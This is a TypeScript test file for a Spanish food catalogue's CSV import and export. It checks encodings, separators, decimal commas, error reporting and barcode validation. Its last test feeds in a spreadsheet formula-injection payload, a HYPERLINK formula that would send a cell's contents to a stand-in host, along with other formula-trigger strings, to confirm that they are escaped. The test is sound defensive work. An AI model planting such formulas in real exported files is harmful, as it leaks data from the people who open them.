// Catalogue files as spreadsheets write them, in Spanish and otherwise.
import assert from 'node:assert/strict';
import { readFileSync } from 'node:fs';
import { test } from 'node:test';

import {
  escribirCatalogoCsv,
  leerCatalogoCsv,
  letraColumna,
  textoDeCsv,
} from '../src/admin/catalogo_csv';
import { CATALOGO_INICIAL } from '../src/arranque/semilla';

import type { FilaErronea } from '../src/admin/catalogo_csv';

/**
 * The two foods that each file form below must give. The accent shows a wrong decoding, and 4.1 a
 * wrong decimal mark.
 */
const PLATANO = {
  nombre: 'Plátano',
  categoria: 'Frutas',
  cantidad_referencia: 100,
  unidad: 'g',
  puntos_referencia: 4.1,
};
/**
 * Its empty category must be read as null and not as an empty string.
 */
const ACEITE = {
  nombre: 'Aceite de oliva',
  categoria: null,
  cantidad_referencia: 10.5,
  unidad: 'ml',
  puntos_referencia: 2,
};

const utf8 = (t: string) => Buffer.from(t, 'utf8');

test('every form a spreadsheet saves is read to the same foods', () => {
  // Separator, decimal mark, line ends, encoding, header spelling and column order vary while the
  // foods stay the same. The Windows-1252 case is written with `latin1` because both encodings
  // have the same bytes for the letters used here.
  const casos: [string, Buffer][] = [
    [
      'comma, decimal point, LF',
      utf8(
        'nombre,categoria,cantidad_referencia,unidad,puntos_referencia\nPlátano,Frutas,100,g,4.1\nAceite de oliva,,10.5,ml,2\n',
      ),
    ],
    [
      'semicolon, decimal comma, CRLF, BOM (a Spanish spreadsheet)',
      utf8(
        '\uFEFFnombre;categoria;cantidad_referencia;unidad;puntos_referencia\r\nPlátano;Frutas;100;g;4,1\r\nAceite de oliva;;10,5;ml;2\r\n',
      ),
    ],
    [
      'semicolon, Windows-1252 (plain "CSV" on Windows), CRLF',
      Buffer.from(
        'nombre;categoria;cantidad_referencia;unidad;puntos_referencia\r\nPlátano;Frutas;100;g;4,1\r\nAceite de oliva;;10,5;ml;2\r\n',
        'latin1',
      ),
    ],
    [
      'semicolon, quoted fields, headers in capitals with spaces, columns reordered',
      utf8(
        '"Unidad";"Nombre";"Puntos referencia";"Categoría";"Cantidad referencia"\r\n"g";"Plátano";"4,1";"Frutas";"100"\r\n"ml";"Aceite de oliva";"2";"";"10,5"\r\n',
      ),
    ],
    [
      'tab-separated, old Mac line ends, blank lines',
      utf8(
        'nombre\tcategoria\tcantidad_referencia\tunidad\tpuntos_referencia\r\rPlátano\tFrutas\t100\tg\t4,1\rAceite de oliva\t\t10,5\tml\t2\r\r',
      ),
    ],
    [
      'comma file with a quoted decimal comma',
      utf8(
        'nombre,categoria,cantidad_referencia,unidad,puntos_referencia\r\nPlátano,Frutas,100,g,"4,1"\r\n"Aceite de oliva",,"10,5",ml,2\r\n',
      ),
    ],
  ];
  for (const [caso, bytes] of casos) {
    const r = leerCatalogoCsv(bytes);
    assert.ok(r.ok, `${caso}: ${JSON.stringify(r)}`);
    assert.deepEqual(r.filas, [PLATANO, ACEITE], caso);
  }
});

test('a bad field is named by its line and its column', () => {
  // Gives columns A to E, so `cantidad_referencia` is C. The case with reordered columns writes
  // its own header, where the points come second and are therefore B.
  const cabecera = 'nombre;categoria;cantidad_referencia;unidad;puntos_referencia';
  // The error lists are compared whole, so one row can have several and an extra one fails. In the
  // first barcode the weighted sum of the first twelve digits is 61, so the check digit would be 9
  // and not 8. The other two are the same code: the 12-digit form with a zero in front is the
  // 13-digit one. In the short row the missing fields count as empty, which gives errors for unit
  // and points besides the one for the field count.
  const casos: [string, string, FilaErronea[]][] = [
    [
      'points not a number',
      `${cabecera}\r\nPlátano;Frutas;100;g;cuatro\r\n`,
      [{ linea: 2, columna: 'E (puntos_referencia)', motivo: '«cuatro» no es un número' }],
    ],
    [
      'thousands mark in a decimal-comma file',
      `${cabecera}\r\nPlátano;Frutas;1.000;g;4\r\n`,
      [
        {
          linea: 2,
          columna: 'C (cantidad_referencia)',
          motivo: '«1.000» lleva punto de miles; escribe el número sin él',
        },
      ],
    ],
    [
      'zero quantity, empty unit, on the third line after a good one',
      `${cabecera}\r\nPera;Frutas;100;g;2\r\nMango;Frutas;0;;3\r\n`,
      [
        {
          linea: 3,
          columna: 'C (cantidad_referencia)',
          motivo: '0 no está entre 0 y 100000 (sin el 0)',
        },
        { linea: 3, columna: 'D (unidad)', motivo: 'está vacía' },
      ],
    ],
    [
      'a name repeated, accents aside',
      `${cabecera}\r\nPlátano;Frutas;100;g;4\r\nPLATANO;Frutas;100;g;4\r\n`,
      [{ linea: 3, columna: 'A (nombre)', motivo: 'se repite el de la línea 2' }],
    ],
    [
      'line numbers count the blank lines and a quoted line break',
      `${cabecera}\r\n\r\n"Pan\r\nde molde";Cereales;30;g;2\r\n;Frutas;100;g;1\r\n`,
      [{ linea: 5, columna: 'A (nombre)', motivo: 'está vacío' }],
    ],
    [
      'columns in another order: the letter is where the column is',
      'unidad;puntos_referencia;nombre;categoria;cantidad_referencia\r\ng;-1;Pera;Frutas;100\r\n',
      [{ linea: 2, columna: 'B (puntos_referencia)', motivo: '«-1» no es un número' }],
    ],
    [
      'a barcode whose check digit is wrong, and one given twice (as UPC-A and as EAN-13)',
      `${cabecera};codigo_barras\r\nPera;Frutas;100;g;2;8480000123458\r\nZumo;Bebidas;100;ml;2;036000291452\r\nOtro zumo;Bebidas;100;ml;2;0036000291452\r\n`,
      [
        {
          linea: 2,
          columna: 'F (codigo_barras)',
          motivo:
            'El código de barras no es válido: su última cifra no cuadra (revisa que esté bien leído)',
        },
        { linea: 4, columna: 'F (codigo_barras)', motivo: 'se repite el de la línea 3' },
      ],
    ],
    [
      'a row short of fields',
      `${cabecera}\r\nPera;Frutas;100\r\n`,
      [
        { linea: 2, motivo: 'tiene 3 campos y la cabecera 5' },
        { linea: 2, columna: 'D (unidad)', motivo: 'está vacía' },
        { linea: 2, columna: 'E (puntos_referencia)', motivo: '«» no es un número' },
      ],
    ],
  ];
  for (const [caso, texto, errores] of casos) {
    const r = leerCatalogoCsv(utf8(texto));
    assert.ok(!r.ok, caso);
    assert.deepEqual(r.errores, errores, caso);
  }
});

test('a file that is not a catalogue says so', () => {
  // The unclosed quote must be reported as such although that header also lacks columns, so the
  // CSV form is judged before the header. An empty file has no header and gets the message about
  // missing columns.
  const casos: [string, string, RegExp][] = [
    ['an unclosed quote', 'nombre;categoria\r\n"Pera;Frutas\r\n', /no es un CSV válido/],
    [
      'a header with columns missing',
      'nombre;unidad\r\nPera;g\r\n',
      /faltan columnas en la cabecera: categoria, cantidad_referencia, puntos_referencia/,
    ],
    ['an empty file', '', /faltan columnas/],
  ];
  for (const [caso, texto, motivo] of casos) {
    const r = leerCatalogoCsv(utf8(texto));
    assert.ok(!r.ok, caso);
    // With an empty error list the fallback text matches none of the patterns, so the assertion
    // fails with the name of the case.
    assert.match(r.errores[0]?.motivo ?? '', motivo, caso);
  }
});

test('the spreadsheet export reads back to the same catalogue; so does the plain one', () => {
  const inicial = leerCatalogoCsv(readFileSync(CATALOGO_INICIAL));
  assert.ok(inicial.ok);
  // The export takes rows with an id, which the reader doesn't give, so they are numbered from 1.
  // The ids aren't expected back: the comparison below is with the rows as first read.
  const filas = inicial.filas.map((f, i) => ({ id: i + 1, ...f }));
  // The spreadsheet form is checked for its byte order mark, semicolons, CRLF and decimal commas;
  // for the plain form, reading back to the same rows is enough. The check for `4,1` needs a food
  // with 4.1 points in the starting catalogue, so an edit there can break it.
  for (const hoja of [false, true]) {
    const texto = escribirCatalogoCsv(filas, hoja);
    if (hoja) {
      assert.ok(texto.startsWith('\uFEFFnombre;categoria;'));
      assert.ok(texto.includes('\r\n'));
      assert.ok(texto.includes(';4,1\r\n'), 'decimal commas');
    }
    const otra = leerCatalogoCsv(utf8(texto));
    assert.ok(otra.ok, String(hoja));
    assert.deepEqual(otra.filas, inicial.filas, String(hoja));
  }
});

test('column letters and text decoding', () => {
  // Indexes start at 0 and the letters have no zero digit, so `Z` (25) is followed by `AA` (26).
  // The pairs stand on both sides of each change: 51 is the last with a leading A, and 52 the
  // first with B.
  const letras: [number, string][] = [
    [0, 'A'],
    [4, 'E'],
    [25, 'Z'],
    [26, 'AA'],
    [51, 'AZ'],
    [52, 'BA'],
  ];
  for (const [i, l] of letras) assert.equal(letraColumna(i), l);
  assert.equal(textoDeCsv(Buffer.from('\uFEFFPlátano', 'utf8')), 'Plátano');
  // The single byte for `á` followed by a plain letter isn't valid UTF-8, so the text has to be
  // read in the older encoding.
  assert.equal(textoDeCsv(Buffer.from('Plátano', 'latin1')), 'Plátano');
  // Byte 0x80 is the euro sign in Windows-1252 but a control character in Latin-1, which tells the
  // two apart.
  assert.equal(textoDeCsv(Buffer.from([0x80, 0x20, 0x61])), '€ a', 'Windows-1252, not Latin-1');
});

test('barcodes are read in their catalogue form, written back, and left out when none is known', () => {
  const r = leerCatalogoCsv(
    utf8(
      'nombre;categoria;cantidad_referencia;unidad;puntos_referencia;codigo_barras\r\nPlátano;Frutas;100;g;4,1;\r\nZumo;;100;ml;2;036000291452\r\n',
    ),
  );
  assert.ok(r.ok, JSON.stringify(r));
  // The empty barcode must leave the property out altogether: strict deep equality tells a missing
  // key from one set to undefined or null. The 12-digit code comes back with a zero in front, as
  // 13 digits.
  assert.deepEqual(r.filas, [
    { ...PLATANO, categoria: 'Frutas' },
    {
      nombre: 'Zumo',
      categoria: null,
      cantidad_referencia: 100,
      unidad: 'ml',
      puntos_referencia: 2,
      codigo_barras: '0036000291452',
    },
  ]);
  const filas = r.filas.map((f, i) => ({ id: i + 1, ...f }));
  const texto = escribirCatalogoCsv(filas, true);
  assert.ok(texto.includes(';codigo_barras\r\n'));
  // A null category is written as an empty field, and the barcode in its 13-digit form, so reading
  // the file again changes nothing.
  assert.ok(texto.includes('Zumo;;100;ml;2;0036000291452\r\n'));
  const otra = leerCatalogoCsv(utf8(texto));
  assert.ok(otra.ok);
  assert.deepEqual(otra.filas, r.filas);
  // Without a barcode on any food the column is left out entirely, header included.
  assert.ok(!escribirCatalogoCsv([{ id: 1, ...PLATANO }]).includes('codigo_barras'));
});

test('a text cell a spreadsheet would run as a formula is written behind a mark, and read back whole', () => {
  // [name, how its cell reads in the spreadsheet export]
  const celdas: [string, string][] = [
    [
      '=HYPERLINK("http://x.example/?"&A1;"Clic")',
      `"'=HYPERLINK(""http://x.example/?""&A1;""Clic"")"`,
    ],
    ['+34 galletas', "'+34 galletas"],
    ['-5 % azúcar', "'-5 % azúcar"],
    ['@SUM(A1)', "'@SUM(A1)"],
    ['\tTabulada', "'\tTabulada"],
    ['\rRetorno', `"'\rRetorno"`],
    ["'Apóstrofo inicial", "''Apóstrofo inicial"],
    ["'=ya marcada", "''=ya marcada"],
    ["D'Or galletas", "D'Or galletas"],
    ['Yogur = bueno', 'Yogur = bueno'],
  ];
  const filas = celdas.map(([nombre], i) => ({
    id: i + 1,
    nombre,
    categoria: i === 0 ? '=1+1' : i === 1 ? "'Lácteos" : null,
    cantidad_referencia: 100,
    unidad: i === 2 ? '-g' : 'g',
    puntos_referencia: i === 3 ? 0 : 2.5,
  }));
  const hoja = escribirCatalogoCsv(filas, true);
  const lineas = hoja.split('\r\n');
  celdas.forEach(([nombre, celda]) => {
    assert.ok(
      lineas.some((l) => l.startsWith(`${celda};`)),
      `${JSON.stringify(nombre)} in ${hoja}`,
    );
  });
  assert.ok(hoja.includes(`;'=1+1;`) && hoja.includes(`;'-g;`), 'categories and units too');
  assert.ok(hoja.includes(';0\r\n') && hoja.includes(';100;'), 'numbers never get the mark');
  for (const forma of [true, false]) {
    const leida = leerCatalogoCsv(utf8(escribirCatalogoCsv(filas, forma)));
    assert.ok(leida.ok, JSON.stringify(leida));
    assert.deepEqual(
      leida.filas,
      filas.map(({ id: _, ...f }) => f),
      `round trip, ${forma ? 'spreadsheet' : 'plain'} form`,
    );
  }
});
